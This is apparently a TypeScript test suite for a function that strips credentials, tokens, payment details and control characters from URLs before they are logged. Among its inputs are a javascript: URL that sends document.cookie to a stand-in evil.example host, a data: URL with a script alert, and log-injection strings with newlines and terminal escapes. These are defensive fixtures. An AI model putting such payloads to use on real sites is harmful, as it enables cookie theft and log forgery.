import { urlForLog } from './log_url';

describe('a URL as the log may show it', () => {
  it.each([
    // Web addresses keep where they go: scheme, host, port and path.
    [
      'a shop page',
      'https://www.shop.example/p/7',
      'https://www.shop.example/p/7',
    ],
    ['a port', 'http://127.0.0.1:8802/cart', 'http://127.0.0.1:8802/cart'],
    ['a relative path', '/cart/checkout?step=2', '/cart/checkout'],
    // What a URL carries never does.
    [
      'user info',
      'https://user:S3CRET@www.shop.example/a',
      'https://www.shop.example/a',
    ],
    [
      'an @ in the user info',
      'https://a@b:S3CRET@shop.example/',
      'https://shop.example/',
    ],
    [
      'a query',
      'https://shop.example/reset?token=abc123',
      'https://shop.example/reset',
    ],
    [
      'a fragment',
      'https://shop.example/#access_token=abc',
      'https://shop.example/',
    ],
    [
      'a session id in the path',
      'https://shop.example/cart;jsessionid=ABC123/x;v=1',
      'https://shop.example/cart/x',
    ],
    [
      'backslashes as slashes',
      'https:\\\\u:p@shop.example\\a?q',
      'https://shop.example\\a',
    ],
    // Other apps' links keep only which app they go to.
    [
      'a payment link',
      'upi://pay?pa=shop@bank&am=4999.00&tr=ORDER-42&sign=c2Vj',
      'upi://pay',
    ],
    [
      'a payment link with a path',
      'paytmmp://pay/cash?amount=1',
      'paytmmp://pay',
    ],
    ['a payment link with user info', 'upi://payee:pin@pay', 'upi://pay'],
    ['an intent', 'intent://pay?pa=a@b#Intent;scheme=upi;end', 'intent://pay'],
    ['a phone number', 'tel:+911234567890', 'tel:'],
    ['a mail address', 'mailto:someone@example.com?subject=x', 'mailto:'],
    [
      'a script',
      'javascript:fetch("//evil.example/?c="+document.cookie)',
      'javascript:',
    ],
    ['a data: page', 'data:text/html,<script>alert(1)</script>', 'data:'],
    // Nothing a link holds can start a log line of its own.
    [
      'a newline in the path, dropped as the engine drops it',
      'https://shop.example/a\nForceversion  1.0.0',
      'https://shop.example/aForceversion  1.0.0',
    ],
    [
      'line separators',
      'https://shop.example/a\u2028b\u2029c\u0085d',
      'https://shop.example/a%E2%80%A8b%E2%80%A9c%85d',
    ],
    // The engine strips C0 controls and spaces at the ends and drops tabs
    // and line breaks: the log reads the URL the engine would load.
    [
      'a control before the scheme',
      '\u0001https://user:hunter2@shop.test/p?token=abc',
      'https://shop.test/p',
    ],
    ['a control before a phone number', '\u0001tel:+919876543210', 'tel:'],
    [
      'a tab inside the scheme',
      'ht\ttps://user:hunter2@shop.test/p#t',
      'https://shop.test/p',
    ],
    [
      'a terminal escape',
      'https://shop.example/\u001b[2J\u0007x',
      'https://shop.example/%1B[2J%07x',
    ],
    [
      'a very long host',
      `https://${'a'.repeat(300)}.example/x`,
      `https://${'a'.repeat(253)}…/x`,
    ],
    [
      'a very long path, cut',
      `https://shop.example/${'p'.repeat(300)}?q`,
      `https://shop.example/${'p'.repeat(199)}…`,
    ],
    ['the empty text', '', ''],
  ])('%s', (_name, url, logged) => {
    expect(urlForLog(url)).toBe(logged);
  });

  describe('no text carries a secret or a line break into the log', () => {
    // Spellings an engine reads as the same URL, around links that carry
    // secrets: every combination, so a new reading rule is tried on all.
    const before = ['', ' ', '\u0001', '\u0000\u001f ', '\t\n', '\u001b '];
    const inScheme = ['', '\t', '\n', '\r', '\r\n'];
    const after = ['', ' ', '\u0000', '\n', '\u2028x', '\u2029', '\r\n\u0007'];
    const secrets = ['hunter2', 'abc123', 'frag99', '9876543210', 'mail.me'];
    const links = [
      'https://user:hunter2@shop.test/p?token=abc123#frag99',
      'http://hunter2@shop.test/',
      'https:\\\\user:hunter2@shop.test\\p?abc123',
      'upi://pay?pa=mail.me&tr=abc123#frag99',
      'intent://user:hunter2@pay?abc123#Intent;scheme=upi;end',
      'tel:+919876543210',
      'mailto:x@mail.me?subject=abc123',
      'javascript:alert("hunter2")',
      '//user:hunter2@shop.test/p?abc123',
      '/p?token=abc123#frag99',
    ];
    /** Every spelling of `link` built from the pieces above. */
    function spellings(link: string): string[] {
      const colon = Math.max(link.indexOf(':'), 1);
      const texts: string[] = [];
      for (const b of before) {
        for (const s of inScheme) {
          for (const a of after) {
            texts.push(
              b + link.slice(0, colon - 1) + s + link.slice(colon - 1) + a,
            );
          }
        }
      }
      return texts;
    }

    it.each(links)('%s', link => {
      const leaks = spellings(link)
        .map(text => ({ text, logged: urlForLog(text) }))
        .filter(
          ({ logged }) =>
            secrets.some(secret => logged.includes(secret)) ||
            /[\n\r\u0085\u2028\u2029]/.test(logged),
        );
      expect(leaks).toEqual([]);
    });
  });
});
